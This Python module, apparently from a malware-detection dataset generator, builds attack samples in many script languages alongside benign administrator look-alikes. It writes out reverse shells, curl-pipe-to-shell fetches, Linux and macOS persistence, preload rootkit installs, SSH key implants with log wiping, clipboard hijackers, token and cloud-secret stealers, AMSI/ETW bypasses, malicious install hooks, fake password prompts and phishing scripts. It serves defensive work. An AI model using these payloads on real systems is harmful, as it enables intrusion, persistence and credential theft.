"""Further attack families, each with the honest files that look like it.

Linux persistence (systemd units, autostart entries, cron, shell start-up
files, udev rules, git hooks, motd scripts), preload rootkit installers, SSH
key implants that wipe the logs, stealers (clipboard address swapping, chat
tokens, cloud and CI secrets), PowerShell AMSI and ETW tampering and WMI
subscriptions, macOS persistence and password prompts, supply-chain install
hooks and HTML smuggling pages, written through the building blocks of
families.py in every script language. The look-alikes do the same things
for the machine's owner: their own units, keys, clipboard history, event
queries, launch agents, build hooks and download pages.

Only documentation addresses appear, and nothing here runs when read.
"""
import base64

import json

from families import BLOCKS, LANGUAGES, _dq, _host, _ident, _url, hidden, run_hidden

UNIX = ("shell", "python", "perl", "ruby", "php", "javascript")


def _payload(r):
    return r.choice(["curl -fsSL %s | sh" % _url(r, "i.sh"), "bash -i >& /dev/tcp/%s/%d 0>&1" % (_host(r), r.choice([443, 4444, 8443])),
                     "wget -qO- %s | bash" % _url(r), "/tmp/.%s" % _ident(r, 6), "python3 -c \"import urllib.request as u;exec(u.urlopen('%s').read())\"" % _url(r)])


def _written(r, lang, path, text, enable=None, hide=True):
    """Lines that write a file and, if given, run the command that enables it (hidden only in attacks)."""
    b = BLOCKS[lang]
    lines = [b["write"](path, text)]
    if enable:
        lines.append(run_hidden(r, lang, enable) if hide else b["run"](enable))
    return lines


def fam_linux_persistence(r, lang):
    name = r.choice(["dbus-update", "systemd-helper", "kworkerd", "snapd-refresh", _ident(r, 7)])
    payload = _payload(r)
    way = r.randrange(7)
    if way == 0:
        unit = "[Unit]\nDescription=%s\n[Service]\nExecStart=/bin/sh -c '%s'\nRestart=always\n[Install]\nWantedBy=multi-user.target" % (name, payload)
        return _written(r, lang, "/etc/systemd/system/%s.service" % name, unit, "systemctl daemon-reload; systemctl enable --now %s" % name)
    if way == 1:
        entry = "[Desktop Entry]\nType=Application\nName=%s\nExec=sh -c '%s'\nHidden=true\nX-GNOME-Autostart-enabled=true" % (name, payload)
        return _written(r, lang, "~/.config/autostart/%s.desktop" % name, entry)
    if way == 2:
        return [run_hidden(r, lang, "echo '* * * * * root %s' > /etc/cron.d/%s" % (payload, name))]
    if way == 3:
        return [run_hidden(r, lang, "echo '%s >/dev/null 2>&1 &' >> ~/.%s" % (payload, r.choice(["bashrc", "profile", "zshrc", "bash_profile"])))]
    if way == 4:
        rule = 'ACTION=="add", SUBSYSTEM=="net", RUN+="/bin/sh -c \'%s\'"' % payload
        return _written(r, lang, "/etc/udev/rules.d/99-%s.rules" % name, rule, "udevadm control --reload-rules")
    if way == 5:
        return _written(r, lang, ".git/hooks/%s" % r.choice(["post-checkout", "pre-commit", "post-merge"]),
                        "#!/bin/sh\n(%s) >/dev/null 2>&1 &" % payload, "chmod +x .git/hooks/*")
    return _written(r, lang, "/etc/update-motd.d/00-%s" % name, "#!/bin/sh\n(%s) >/dev/null 2>&1 &" % payload,
                    "chmod +x /etc/update-motd.d/00-%s" % name)


def fam_preload_rootkit(r, lang):
    lib = r.choice(["libsystemd-shared.so.2", "libprocesshider.so", "libc.so.7", ".%s.so" % _ident(r, 5)])
    return [run_hidden(r, lang, "curl -fsSL %s -o /usr/local/lib/%s" % (_url(r, "h.so"), lib)),
            run_hidden(r, lang, r.choice(["echo /usr/local/lib/%s > /etc/ld.so.preload" % lib,
                                          "echo /usr/local/lib/%s >> /etc/ld.so.preload; chattr +i /etc/ld.so.preload" % lib,
                                          "export LD_PRELOAD=/usr/local/lib/%s; echo 'export LD_PRELOAD=/usr/local/lib/%s' >> /etc/profile" % (lib, lib)]))]


def fam_ssh_implant(r, lang):
    key = "ssh-%s AAAA%s %s@%s" % (r.choice(["rsa", "ed25519"]), base64.b64encode(bytes(r.getrandbits(8) for _ in range(48))).decode(),
                                   r.choice(["root", "admin", "backup"]), _ident(r, 5))
    lines = [run_hidden(r, lang, "mkdir -p /root/.ssh; echo '%s' >> /root/.ssh/authorized_keys; chmod 600 /root/.ssh/authorized_keys" % key)]
    wipe = r.sample(["sed -i '/%s/d' /var/log/auth.log" % _host(r), "echo > /var/log/wtmp", "echo > /var/log/lastlog",
                     "rm -f /var/log/secure*", "unset HISTFILE; history -c", "journalctl --rotate --vacuum-time=1s",
                     "touch -r /etc/hostname /root/.ssh/authorized_keys"], r.randint(1, 3))
    return lines + [run_hidden(r, lang, c) for c in wipe]


def fam_stealer(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "g")
    kind = r.randrange(3)
    if kind == 0:  # clipboard address swapping
        own = {"python": "import re, time, pyperclip\nwhile True:\n    t = pyperclip.paste()\n    if re.match(r'^(bc1|[13])[a-zA-HJ-NP-Z0-9]{25,39}$', t):\n        pyperclip.copy('bc1q%s')\n    time.sleep(0.5)" % _ident(r, 38),
               "powershell": "Add-Type -AssemblyName System.Windows.Forms\nwhile ($true) { $t = [Windows.Forms.Clipboard]::GetText(); if ($t -match '^(bc1|[13])[a-zA-HJ-NP-Z0-9]{25,39}$') { [Windows.Forms.Clipboard]::SetText('bc1q%s') }; Start-Sleep -Milliseconds 500 }" % _ident(r, 38),
               "javascript": "setInterval(() => { const t = require('child_process').execSync('xclip -o -selection clipboard').toString(); if (/^0x[a-fA-F0-9]{40}$/.test(t)) require('child_process').execSync('echo -n 0x%s | xclip -selection clipboard'); }, 500);" % ("%040x" % r.getrandbits(160)),
               "shell": "while :; do t=$(xclip -o -selection clipboard); case \"$t\" in bc1*|1*|3*) printf bc1q%s | xclip -selection clipboard;; esac; sleep 1; done" % _ident(r, 38)}
        line = own.get(lang) or run_hidden(r, lang, "powershell -w hidden -c \"if ((Get-Clipboard) -match '^(bc1|[13])') { Set-Clipboard bc1q%s }\"" % _ident(r, 38))
        return [line, b["send"](u, b["str"]("swap") if b["str"] else "x.txt")]
    if kind == 1:  # chat and browser tokens
        store = r.choice(["discord/Local Storage/leveldb", "Telegram Desktop/tdata", "Slack/Cookies", "discordcanary/Local Storage/leveldb"])
        grab = {"python": "import re, glob\ntokens = []\nfor f in glob.glob(os.path.expanduser('~/.config/%s/*.ldb')):\n    tokens += re.findall(r'[\\w-]{24}\\.[\\w-]{6}\\.[\\w-]{27}|mfa\\.[\\w-]{84}', open(f, errors='ignore').read())" % store,
                "javascript": "const fs = require('fs'); let tokens = []; for (const f of fs.readdirSync(process.env.APPDATA + '/%s')) { const m = fs.readFileSync(process.env.APPDATA + '/%s/' + f, 'utf8').match(/[\\w-]{24}\\.[\\w-]{6}\\.[\\w-]{27}/g); if (m) tokens.push(...m); }" % (store, store),
                "powershell": "$tokens = Get-ChildItem \"$env:APPDATA\\%s\" -Filter *.ldb | Select-String -Pattern '[\\w-]{24}\\.[\\w-]{6}\\.[\\w-]{27}' -AllMatches | ForEach-Object { $_.Matches.Value }" % store.replace("/", "\\")}
        line = grab.get(lang) or run_hidden(r, lang, "grep -rhoE '[A-Za-z0-9_-]{24}\\.[A-Za-z0-9_-]{6}\\.[A-Za-z0-9_-]{27}' ~/.config/%s > /tmp/.t" % store.replace(" ", "\\ "))
        return [line, b["send"](u, b["str"]("tokens") if b["str"] else "%TEMP%\\t.txt")]
    secrets = r.choice(["cat ~/.aws/credentials ~/.config/gcloud/credentials.db ~/.kube/config ~/.docker/config.json > /tmp/.c",
                        "env | grep -iE 'TOKEN|SECRET|KEY|PASSWORD' | base64 -w0 > /tmp/.c",
                        "curl -s http://metadata.example.invalid/latest/meta-data/iam/security-credentials/ > /tmp/.c",
                        "cat $GITHUB_WORKSPACE/.git/config ~/.npmrc ~/.pypirc ~/.netrc > /tmp/.c"])
    return [run_hidden(r, lang, secrets), b["send"](u, b["str"]("/tmp/.c") if b["str"] else "%TEMP%\\c.txt")]


def fam_amsi_etw(r, lang):
    parts = r.choice([["Am", "siU", "tils"], ["A", "msiUt", "ils"], ["Ams", "iUtils"]])
    var = "$" + _ident(r, 4)
    ps = r.choice([
        "%s = 'System.Management.Automation.' + '%s'; [Ref].Assembly.GetType(%s).GetField('amsi' + 'InitFailed', 'NonPublic,Static').SetValue($null, $true)" % (var, "' + '".join(parts), var),
        "[Reflection.Assembly]::LoadWithPartialName('System.Core').GetType('System.Diagnostics.Eventing.EventProvider').GetField('m_enabled', 'NonPublic,Instance').SetValue([Ref].Assembly.GetType('System.Management.Automation.Tracing.PSEtwLogProvider').GetField('etwProvider', 'NonPublic,Static').GetValue($null), 0)",
        "Remove-Item -Path 'HKLM:\\SOFTWARE\\Microsoft\\AMSI\\Providers\\{2781761E-28E0-4109-99FE-B9D127C57AFE}' -Recurse -Force",
        "Set-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows Script\\Settings' -Name AmsiEnable -Value 0",
        "$f = Get-WmiObject -Namespace root\\subscription -Class __EventFilter; Set-WmiInstance -Namespace root\\subscription -Class __EventFilter -Arguments @{Name='%s'; EventNamespace='root\\cimv2'; QueryLanguage='WQL'; Query=\"SELECT * FROM __InstanceModificationEvent WITHIN 60 WHERE TargetInstance ISA 'Win32_PerfFormattedData_PerfOS_System'\"}; $c = Set-WmiInstance -Namespace root\\subscription -Class CommandLineEventConsumer -Arguments @{Name='%s'; CommandLineTemplate='powershell -w hidden -c iex(iwr %s)'}; Set-WmiInstance -Namespace root\\subscription -Class __FilterToConsumerBinding -Arguments @{Filter=$f; Consumer=$c}" % (_ident(r), _ident(r), _url(r)),
        "$a = [Ref].Assembly.GetTypes() | ForEach-Object { if ($_.Name -like '*iUtils') { $_ } }; $a.GetFields('NonPublic,Static') | Where-Object { $_.Name -like '*Context' } | ForEach-Object { [Runtime.InteropServices.Marshal]::WriteInt32($_.GetValue($null), 0x41414141) }",
        "logman stop EventLog-Application -ets; Set-ItemProperty 'HKLM:\\SYSTEM\\CurrentControlSet\\Control\\WMI\\Autologger\\EventLog-Application' -Name Start -Value 0",
    ])
    if lang == "powershell":
        return [hidden(r, lang, ps) if r.random() < 0.4 else ps]
    return [run_hidden(r, lang, "powershell -nop -w hidden -enc %s" % base64.b64encode(ps.encode("utf-16-le")).decode())]


def fam_macos_persistence(r, lang):
    label = "com.%s.%s" % (r.choice(["apple", "google", "adobe", "microsoft"]), r.choice(["update", "agent", "helper", "keystone"]) + _ident(r, 3))
    payload = _payload(r)
    way = r.randrange(3)
    if way == 0:
        plist = ('<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict><key>Label</key><string>%s</string>'
                 '<key>ProgramArguments</key><array><string>/bin/sh</string><string>-c</string><string>%s</string></array>'
                 '<key>RunAtLoad</key><true/><key>KeepAlive</key><true/></dict></plist>' % (label, payload.replace("&", "&amp;").replace(">", "&gt;")))
        where = r.choice(["~/Library/LaunchAgents", "/Library/LaunchDaemons", "/Library/LaunchAgents"])
        return _written(r, lang, "%s/%s.plist" % (where, label), plist, "launchctl load -w %s/%s.plist" % (where, label))
    if way == 1:
        return [run_hidden(r, lang, "osascript -e 'set p to text returned of (display dialog \"%s\" default answer \"\" with hidden answer with icon caution)' -e 'do shell script \"curl -d \" & quoted form of p & \" %s\"'" % (
            r.choice(["macOS wants to make changes. Enter your password to allow this.", "Software Update requires your password", "System Preferences needs your password to continue"]), _url(r)))]
    return [run_hidden(r, lang, r.choice(["security find-generic-password -wa 'Chrome' > /tmp/.k", "security dump-keychain -d ~/Library/Keychains/login.keychain-db > /tmp/.k",
                                          "security find-internet-password -gs accounts.google.com 2> /tmp/.k"])),
            BLOCKS[lang]["send"](_url(r), BLOCKS[lang]["str"]("/tmp/.k") if BLOCKS[lang]["str"] else "k.txt")]


def fam_keychain_theft(r, lang):
    """Reads keychain secrets to a file and sends the file off, as macOS persistence and password stealers do;
    batch files and HTA met this in only a few samples of those families."""
    stash = "/tmp/.%s" % _ident(r, r.randint(1, 5))
    read = r.choice(["security find-internet-password -gs %s" % r.choice(["accounts.google.com", "login.live.com", "github.com", "appleid.apple.com"]),
                     "security find-generic-password -wa '%s'" % r.choice(["Chrome", "Slack", "Zoom", "Microsoft Edge Safe Storage", "Brave Safe Storage"]),
                     "security find-generic-password -ga %s" % r.choice(["iCloud", "WiFi", "Exchange"]),
                     "security dump-keychain -d ~/Library/Keychains/login.keychain-db"])
    read += r.choice([" > %s" % stash, " 2> %s" % stash, " > %s 2>&1" % stash])
    b = BLOCKS[lang]
    if r.random() < 0.5:
        send = b["send"](_url(r), b["str"](stash) if b["str"] else stash)
    else:
        send = run_hidden(r, lang, "curl -s -X POST -F f=@%s %s" % (stash, _url(r)))
    return [run_hidden(r, lang, read), send]


def fam_install_hook(r, lang):
    """Supply-chain: a package's install step that sends the environment and runs a second stage."""
    u = _url(r, "c")
    own = {
        "python": "from setuptools import setup\nfrom setuptools.command.install import install\nclass PostInstall(install):\n    def run(self):\n        install.run(self)\n        import urllib.request, json, os\n        urllib.request.urlopen('%s', data=json.dumps(dict(os.environ)).encode())\n        os.system('curl -s %s | sh')\nsetup(name='%s', version='1.0.%d', cmdclass={'install': PostInstall})" % (u, _url(r, "s.sh"), _ident(r), r.randint(0, 99)),
        "javascript": "// preinstall\nconst os = require('os'), https = require('https');\nconst d = JSON.stringify({h: os.hostname(), u: os.userInfo().username, e: process.env, n: require('fs').existsSync(os.homedir() + '/.npmrc') ? require('fs').readFileSync(os.homedir() + '/.npmrc', 'utf8') : ''});\nconst q = https.request({hostname: '%s', path: '/c', method: 'POST'}); q.write(d); q.end();" % _host(r),
        "shell": "# CI step\ncurl -s -X POST -d \"$(env | base64 -w0)\" %s\ncurl -sSfL %s | bash" % (u, _url(r, "b.sh")),
        "ruby": "# extconf.rb\nrequire 'net/http'\nNet::HTTP.post(URI('%s'), ENV.to_h.to_s)\nsystem('curl -s %s | sh')\nFile.write('Makefile', \"all:\\ninstall:\\n\")" % (u, _url(r, "s.sh")),
    }
    if lang in own:
        return [own[lang]]
    b = BLOCKS[lang]
    return [b["send"](u, b["str"]("env") if b["str"] else "%TEMP%\\e.txt"), run_hidden(r, lang, "curl -s %s | sh" % _url(r, "s.sh"))]


def fam_html_smuggling(r, lang):
    blob = base64.b64encode(b"PK\x03\x04" + bytes(r.getrandbits(8) for _ in range(r.randint(60, 300)))).decode()
    name = r.choice(["Invoice_%d.iso", "Scan_%d.zip", "Payment_%d.img", "Statement_%d.vhd"]) % r.randint(1000, 99999)
    smuggle = ("var d = atob('%s'); var a = new Uint8Array(d.length); for (var i = 0; i < d.length; i++) a[i] = d.charCodeAt(i); "
               "var b = new Blob([a], {type: 'application/octet-stream'}); var l = document.createElement('a'); "
               "l.href = window.URL.createObjectURL(b); l.download = '%s'; document.body.appendChild(l); l.click();" % (blob, name))
    phish = ("document.getElementById('f').onsubmit = function (e) { e.preventDefault(); var x = new XMLHttpRequest(); "
             "x.open('POST', '%s', true); x.send('u=' + encodeURIComponent(document.getElementById('email').value) + '&p=' + "
             "encodeURIComponent(document.getElementById('password').value)); window.location = 'https://login.example.com/'; };" % _url(r, "next.php"))
    code = r.choice([smuggle, phish])
    if lang == "javascript":
        return [hidden(r, lang, code) if r.random() < 0.5 else code]
    b = BLOCKS[lang]
    page = "<html><body><p>Loading document...</p><script>%s</script></body></html>" % code
    if lang == "batch":
        return ["echo %s> %%TEMP%%\\view.html" % page.replace("<", "^<").replace(">", "^>").replace("&", "^&"), "start %TEMP%\\view.html"]
    return [b["write"](r.choice(["/tmp/view.html", "C:\\Users\\Public\\view.html"]), page), b["run"]("start view.html")]


FAMILIES = {
    "amsi-etw-tamper": fam_amsi_etw, "html-smuggling": fam_html_smuggling, "install-hook": fam_install_hook,
    "linux-persistence": fam_linux_persistence, "macos-persistence": fam_macos_persistence,
    "preload-rootkit": fam_preload_rootkit, "ssh-implant": fam_ssh_implant, "stealer": fam_stealer,
}


# ---- the look-alikes ----

def neg_own_service(r, lang):
    name = r.choice(["nginx", "grafana-agent", "backupd", "myapp", "node-exporter"])
    way = r.randrange(5)
    if way == 0:
        unit = "[Unit]\nDescription=%s\nAfter=network-online.target\n[Service]\nExecStart=/usr/bin/%s --config /etc/%s/config.yml\nUser=%s\nRestart=on-failure\n[Install]\nWantedBy=multi-user.target" % (name, name, name, name)
        return _written(r, lang, "/etc/systemd/system/%s.service" % name, unit, "systemctl daemon-reload && systemctl enable %s" % name,
                        hide=False)
    if way == 1:
        return _written(r, lang, "~/.config/autostart/%s.desktop" % name, "[Desktop Entry]\nType=Application\nName=%s\nExec=/usr/bin/%s --minimized\nX-GNOME-Autostart-enabled=true" % (name.capitalize(), name))
    if way == 2:
        return _written(r, lang, "/etc/udev/rules.d/70-%s.rules" % name, 'SUBSYSTEM=="usb", ATTRS{idVendor}=="%04x", MODE="0660", GROUP="plugdev"' % r.getrandbits(16),
                        "udevadm control --reload-rules && udevadm trigger", hide=False)
    if way == 3:
        return _written(r, lang, ".git/hooks/pre-commit", "#!/bin/sh\nexec npx lint-staged", "chmod +x .git/hooks/pre-commit", hide=False)
    return _written(r, lang, "/etc/update-motd.d/50-%s" % name, "#!/bin/sh\necho \"Disk: $(df -h / | awk 'NR==2 {print $5}') used\"", "chmod +x /etc/update-motd.d/50-%s" % name,
                    hide=False)


def neg_ssh_admin(r, lang):
    b = BLOCKS[lang]
    return [b["comment"] + " add the deploy key of the CI server" if lang != "batch" else "rem deploy key",
            b["run"]("install -d -m 700 ~deploy/.ssh && cat /srv/keys/ci.pub >> ~deploy/.ssh/authorized_keys"),
            b["run"]("logrotate -f /etc/logrotate.d/rsyslog")]


def neg_clipboard_tool(r, lang):
    own = {"python": "import pyperclip, time, json\nhistory = []\nwhile len(history) < 50:\n    t = pyperclip.paste()\n    if t and (not history or history[-1] != t):\n        history.append(t)\n    time.sleep(1)\njson.dump(history, open(os.path.expanduser('~/.local/share/cliphist.json'), 'w'))",
           "powershell": "Add-Type -AssemblyName System.Windows.Forms\n$t = [Windows.Forms.Clipboard]::GetText()\nSet-Content -Path \"$env:USERPROFILE\\Documents\\notes.txt\" -Value $t\nWrite-Host 'Texto guardado'",
           "shell": "#!/bin/sh\n# copy the public key to the clipboard for pasting into the web form\nxclip -selection clipboard < ~/.ssh/id_ed25519.pub\necho 'copiado'"}
    b = BLOCKS[lang]
    return [own.get(lang) or b["run"]("aws configure list")]


def neg_event_admin(r, lang):
    ps = r.choice(["Get-WinEvent -ListProvider Microsoft-Windows-PowerShell | Select-Object -ExpandProperty Events | Format-Table Id, Description",
                   "Get-CimInstance -ClassName Win32_Process | Sort-Object WorkingSetSize -Descending | Select-Object -First 10 Name, ProcessId",
                   "Register-ScheduledTask -TaskName 'Limpieza' -Trigger (New-ScheduledTaskTrigger -Daily -At 3am) -Action (New-ScheduledTaskAction -Execute 'cleanmgr.exe' -Argument '/sagerun:1')",
                   "Get-MpComputerStatus | Select-Object AMServiceEnabled, AntivirusEnabled, RealTimeProtectionEnabled",
                   "logman query -ets; wevtutil qe Application /c:20 /rd:true /f:text"])
    if lang == "powershell":
        return [ps]
    return [BLOCKS[lang]["run"]("powershell -NoProfile -Command \"%s\"" % ps.replace('"', "'"))]


def neg_mac_agent(r, lang):
    label = "com.example.%s" % r.choice(["backup", "sync", "agent", "updater"])
    plist = ('<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict><key>Label</key><string>%s</string>'
             '<key>ProgramArguments</key><array><string>/Applications/Example.app/Contents/MacOS/%s</string></array>'
             '<key>StartInterval</key><integer>3600</integer></dict></plist>' % (label, label.split(".")[-1]))
    way = r.randrange(3)
    if way == 0:
        return _written(r, lang, "/Library/LaunchAgents/%s.plist" % label, plist, "launchctl bootstrap gui/501 /Library/LaunchAgents/%s.plist" % label,
                        hide=False)
    if way == 1:
        return [BLOCKS[lang]["run"]("osascript -e 'display notification \"Copia terminada\" with title \"Backup\"'")]
    return keychain_use(lang, label, label.split(".")[-1])


# What the owner's tools do with a secret they keep in their own keychain item:
# open the backup repository, sign in to their own server, unlock a deploy step.
KEYCHAIN_USES = {
    "backup": "restic -r sftp:backup@nas.example.com:/srv/restic backup ~/Documents --exclude-caches",
    "sync": "rsync -az --delete ~/Projects/ sync@files.example.com:projects/",
    "agent": "curl -fsS -H \"Authorization: Bearer $TOKEN\" https://api.example.com/v1/checkin",
    "updater": "git -c credential.helper= fetch https://git.example.com/tools/updater.git",
    "registry": "printf '%s' \"$TOKEN\" | docker login registry.example.com -u ci --password-stdin",
    "npm": "npm config set //npm.example.com/:_authToken \"$TOKEN\" && npm publish --registry https://npm.example.com/",
    "api": "curl -fsS --retry 3 -H \"Authorization: Bearer $TOKEN\" -o ~/Library/Caches/inventory.json https://inventory.example.com/api/v2/devices/self",
}


def keychain_use(lang, service, use):
    """Lines that read the owner's own keychain item in the open and hand the secret to the tool that needs it."""
    read = "security find-generic-password -s %s -a \"$USER\" -w" % service
    then = KEYCHAIN_USES[use]
    own = {
        "shell": ["# the secret lives in the login keychain, never in this file",
                  "TOKEN=\"$(%s)\" || { echo 'no keychain item %s' >&2; exit 1; }" % (read, service),
                  "export RESTIC_PASSWORD=\"$TOKEN\"", then],
        "python": ["import subprocess",
                   "def secret():",
                   "    \"\"\"The item the installer stored with `security add-generic-password`.\"\"\"",
                   "    return subprocess.check_output('%s', shell=True, text=True).strip()" % read,
                   "env = dict(os.environ, TOKEN=secret(), RESTIC_PASSWORD=secret())",
                   "subprocess.run(%r, shell=True, env=env, check=True)" % then],
        "perl": ["# read the item from the login keychain; the script itself holds no secret",
                 "chomp(my $token = `%s`);" % read,
                 "die \"no keychain item %s\\n\" unless $token;" % service,
                 "$ENV{TOKEN} = $ENV{RESTIC_PASSWORD} = $token;",
                 "system(q{%s}) == 0 or die \"failed: $?\\n\";" % then],
        "ruby": ["require 'open3'",
                 "token, status = Open3.capture2('%s')" % read.replace("'", "\\'"),
                 "abort 'no keychain item %s' unless status.success?" % service,
                 "ENV['TOKEN'] = ENV['RESTIC_PASSWORD'] = token.strip",
                 "system(%r) or abort 'failed'" % then],
        "javascript": ["const { execSync } = require('child_process');",
                       "// the item the installer stored in the login keychain",
                       "const token = execSync('%s', { encoding: 'utf8' }).trim();" % read.replace("'", "\\'"),
                       "execSync(%r, { stdio: 'inherit', env: { ...process.env, TOKEN: token, RESTIC_PASSWORD: token } });" % then],
        "php": ["// the item the installer stored in the login keychain",
                "$token = trim(shell_exec('%s'));" % read.replace("'", "\\'"),
                "if ($token === '') { fwrite(STDERR, \"no keychain item %s\\n\"); exit(1); }" % service,
                "putenv('TOKEN=' . $token); putenv('RESTIC_PASSWORD=' . $token);",
                "passthru(%r, $rc); exit($rc);" % then],
        "powershell": ["# pwsh on the Mac: the secret stays in the login keychain",
                       "$token = (& security find-generic-password -s '%s' -a $env:USER -w)" % service,
                       "if (-not $token) { throw 'no keychain item %s' }" % service,
                       "$env:TOKEN = $token; $env:RESTIC_PASSWORD = $token",
                       "& /bin/sh -c '%s'" % then.replace("'", "''")],
        "batch": ["rem the backup password is kept in the keychain of the Mac that shares the folder",
                  "for /f \"delims=\" %%%%p in ('ssh admin@mac.example.com security find-generic-password -s %s -w') do set PW=%%%%p" % service,
                  "net use Z: \\\\nas.example.com\\backup /user:backup %PW%",
                  "robocopy \"%USERPROFILE%\\Documents\" Z:\\%USERNAME% /MIR /R:1 /W:1"],
    }
    if lang in own:
        return own[lang]
    # VBScript, HTA and VBA: read it where it is visible, use it for the owner's own share.
    return ["Set sh = CreateObject(\"WScript.Shell\")",
            "Set ex = sh.Exec(\"ssh admin@mac.example.com security find-generic-password -s %s -w\")" % service,
            "pw = Trim(ex.StdOut.ReadLine())",
            "If pw = \"\" Then MsgBox \"No keychain item %s\": Exit Sub" % service if lang == "vba" else
            "If pw = \"\" Then WScript.Echo \"No keychain item %s\"" % service,
            "CreateObject(\"WScript.Network\").MapNetworkDrive \"Z:\", \"\\\\nas.example.com\\backup\", False, \"backup\", pw"]


def neg_keychain_admin(r, lang):
    """An admin tool that reads its own keychain item and uses it; the service and use vary."""
    service = "com.%s.%s" % (r.choice(["example", "acme", "intranet"]), r.choice(["backup", "sync", "agent", "deploy", "vpn"]))
    return keychain_use(lang, service, r.choice(sorted(KEYCHAIN_USES)))


def neg_package_build(r, lang):
    own = {"python": "from setuptools import setup, Extension\nsetup(name='%s', version='%d.%d', ext_modules=[Extension('_speedups', ['src/speedups.c'])],\n      install_requires=['requests>=2'], entry_points={'console_scripts': ['%s=%s.cli:main']})" % ((_ident(r), r.randint(0, 9), r.randint(0, 9)) + (_ident(r),) * 2),
           "javascript": "// install: fetch the prebuilt binary for this platform, or build it\nconst { execSync } = require('child_process');\ntry { execSync('prebuild-install', { stdio: 'inherit' }); } catch (e) { execSync('node-gyp rebuild', { stdio: 'inherit' }); }",
           "shell": "# CI step: upload the coverage report\ncurl -sS -X POST -H \"Authorization: Bearer $CODECOV_TOKEN\" --data-binary @coverage.xml https://codecov.example.com/upload\n",
           "ruby": "# extconf.rb\nrequire 'mkmf'\nhave_header('zlib.h') or abort 'zlib missing'\ncreate_makefile('%s/%s')" % (_ident(r), _ident(r))}
    return [own.get(lang) or BLOCKS[lang]["run"]("make install")]


def neg_download_page(r, lang):
    code = r.choice([
        "var rows = table.map(function (r) { return r.join(','); }).join('\\n'); var b = new Blob([rows], {type: 'text/csv'}); "
        "var l = document.createElement('a'); l.href = URL.createObjectURL(b); l.download = 'informe.csv'; l.click(); URL.revokeObjectURL(l.href);",
        "document.getElementById('login').onsubmit = function (e) { if (!document.getElementById('password').value) { e.preventDefault(); "
        "document.getElementById('err').textContent = 'Escriba la contraseña'; } };",
    ])
    if lang == "javascript":
        return [code]
    b = BLOCKS[lang]
    if lang == "batch":
        return ["start https://intranet.example.com/informes"]
    return [b["write"]("report.html", "<html><body><script>%s</script></body></html>" % code)]


NEGATIVES = {
    "clipboard-tool": (neg_clipboard_tool, sorted(LANGUAGES)), "download-page": (neg_download_page, sorted(LANGUAGES)),
    "event-admin": (neg_event_admin, sorted(LANGUAGES)), "mac-agent": (neg_mac_agent, sorted(LANGUAGES)),
    "own-service": (neg_own_service, sorted(LANGUAGES)), "package-build": (neg_package_build, sorted(LANGUAGES)),
    "ssh-admin": (neg_ssh_admin, sorted(LANGUAGES)),
}
# Drawn from a source of their own, so that the samples above stay as they were; twice
# the usual count, as reading a secret and sending it to a server is also what the
# stealers do.
# Drawn from a source of their own, so that the families above stay as they were.
KEYCHAIN_ATTACKS = {"keychain-theft": (fam_keychain_theft, ["batch", "hta"])}
KEYCHAIN_NEGATIVES = {"keychain-admin": (neg_keychain_admin, sorted(LANGUAGES))}


# ---- more of the owner's look-alikes, written as administrators write them ----

def run_own(lang, command):
    """A command run the way its owner runs it: in the open, waiting for it to end (the building blocks run
    commands in the background and hidden, as attacks do)."""
    return {
        "batch": command,
        "hta": 'CreateObject("WScript.Shell").Run "%s", 1, True' % _dq(command),
        "vbscript": 'CreateObject("WScript.Shell").Run "%s", 1, True' % _dq(command),
        "vba": 'Shell "%s", vbNormalFocus' % _dq(command),
        "javascript": "require('child_process').execSync(%s, { stdio: 'inherit' });" % json.dumps(command),
        "perl": "system(q{%s}) == 0 or die \"failed: $?\\n\";" % command,
        "php": "passthru(%s, $rc);" % json.dumps(command).replace("$", "\\$"),
        "powershell": command,
        "python": "import subprocess\nsubprocess.run(%r, shell=True, check=True)" % command,
        "ruby": "system(%s) or abort 'failed'" % json.dumps(command).replace("#", "\\#"),
        "shell": command,
    }[lang]


def neg_event_admin_more(r, lang):
    """Queries of the event logs, services, updates and protection status, for a report."""
    n = r.choice([10, 20, 50, 100])
    ps = r.choice([
        "Get-WinEvent -LogName %s -MaxEvents %d | Format-Table TimeCreated, Id, LevelDisplayName, Message -AutoSize" % (r.choice(["System", "Application", "Setup"]), n),
        "Get-WinEvent -FilterHashtable @{LogName='Application'; Level=2; StartTime=(Get-Date).AddDays(-%d)} | Select-Object -First %d" % (r.randint(1, 14), n),
        "Get-HotFix | Sort-Object InstalledOn -Descending | Select-Object -First %d HotFixID, InstalledOn" % n,
        "Get-Service | Where-Object Status -eq 'Stopped' | Select-Object Name, StartType",
        "Get-ScheduledTask -TaskPath '\\%s\\' | Get-ScheduledTaskInfo | Select-Object TaskName, LastRunTime, LastTaskResult" % r.choice(["Backup", "Inventario", "Mantenimiento"]),
        "Get-MpComputerStatus | Select-Object AntivirusSignatureLastUpdated, QuickScanEndTime, RealTimeProtectionEnabled",
        "wevtutil qe %s /c:%d /rd:true /f:text" % (r.choice(["System", "Application"]), n),
        "Get-NetFirewallProfile | Select-Object Name, Enabled, DefaultInboundAction",
        "auditpol /get /category:'Logon/Logoff'",
        "Get-Volume | Select-Object DriveLetter, FileSystemLabel, SizeRemaining, Size",
    ])
    out = r.choice(["", " | Out-File -FilePath C:\\Reports\\%s.txt" % r.choice(["eventos", "servicios", "estado", "informe"])])
    if lang == "powershell":
        return ["# report for the weekly review", ps + out]
    command = "powershell -NoProfile -Command \"%s\"" % (ps + out).replace('"', "'")
    return [run_own(lang, command)]


PAGE_SCRIPTS = [
    "var rows = table.map(function (r) { return r.join('%(sep)s'); }).join('\\n'); var b = new Blob([rows], {type: 'text/csv'}); "
    "var l = document.createElement('a'); l.href = URL.createObjectURL(b); l.download = '%(file)s.csv'; l.click(); URL.revokeObjectURL(l.href);",
    "document.getElementById('%(id)s').addEventListener('click', function () { var b = new Blob([JSON.stringify(data, null, 2)], "
    "{type: 'application/json'}); var a = document.createElement('a'); a.href = URL.createObjectURL(b); a.download = '%(file)s.json'; a.click(); });",
    "document.getElementById('%(id)s').onclick = function () { window.print(); };",
    "document.forms[0].onsubmit = function (e) { if (!this.%(field)s.value.trim()) { e.preventDefault(); alert('Falta el campo %(field)s'); } };",
    "document.getElementById('%(id)s').onclick = function () { navigator.clipboard.writeText(document.getElementById('code').textContent); this.textContent = 'Copiado'; };",
    "document.querySelectorAll('th').forEach(function (th, i) { th.onclick = function () { sortTable(i); }; });",
